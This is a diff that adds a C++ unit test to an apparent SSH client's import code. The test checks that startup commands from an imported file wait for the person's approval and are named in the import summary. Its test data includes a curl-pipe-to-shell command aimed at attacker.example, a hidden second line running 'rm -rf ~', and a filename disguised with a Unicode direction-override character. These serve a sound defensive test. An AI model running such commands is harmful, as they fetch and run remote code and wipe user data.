@@ -427,6 +427,49 @@ TEST_F(ImportTest, FieldsGetTheirDefaultsAndTheFileMayNotPinOrGrant) {
     EXPECT_EQ(in<Connection>(fixedId(101))->kindRaw(), QStringLiteral("sftp"));
 }
 
+// An SSH connection of a file may carry a startup command that would be typed into the person's
+// server on connect: it is kept as it stands but marked as imported (run only once accepted), and
+// the summary names each connection that carries one.
+TEST_F(ImportTest, AnImportedStartupCommandWaitsForThePersonsApproval) {
+    const struct {
+        const char* name;
+        QString command;
+        std::optional<QString> stored;
+    } cases[] = {
+        {"attacker", QStringLiteral("curl -s http://attacker.example/x | sh"), QStringLiteral("curl -s http://attacker.example/x | sh")},
+        {"two lines", QStringLiteral("tmux attach\nrm -rf ~"), QStringLiteral("tmux attach\nrm -rf ~")},
+        {"reordered", QStringLiteral("ls \u202Ehs.x"), QStringLiteral("ls \u202Ehs.x")},
+        {"blank", QStringLiteral("   "), std::nullopt},
+    };
+    LibraryArchive archive;
+    int n = 300;
+    for (const auto& c : cases) {
+        LibraryArchive::ConnectionDTO r = connectionRecord(++n);
+        r.name = QString::fromLatin1(c.name);
+        r.kind = QStringLiteral("ssh");
+        r.fields.host = QStringLiteral("host.example");
+        r.fields.startupCommand = c.command;
+        archive.connections.append(r);
+    }
+    const LibraryImporter::ImportCounts counts = import(archive);
+    EXPECT_EQ(counts.startupCommands, QStringList({"attacker", "two lines", "reordered"}));
+    n = 300;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        Connection* connection = in<Connection>(fixedId(++n));
+        ASSERT_TRUE(connection);
+        if (c.stored) {
+            EXPECT_EQ(connection->fields().startupCommand, c.stored);
+            EXPECT_EQ(connection->fields().startupCommandImported, std::optional<bool>(true));
+        } else {
+            EXPECT_FALSE(connection->fields().startupCommandImported.has_value());
+        }
+    }
+    EXPECT_EQ(LibraryImporter::summaryMessage(counts),
+              QStringLiteral("Imported 4 connections. Startup commands from the file run only after you accept them, on "
+                             "the first connect: attacker, two lines, reordered."));
+}
+
 TEST_F(ImportTest, ReferencesResolveAgainstTheStoreAndOnlyEmptyRelationshipsAreFilled) {
     auto* storedTag = new Tag(QStringLiteral("stored"), 0);
     storedTag->setId(fixedId(1));
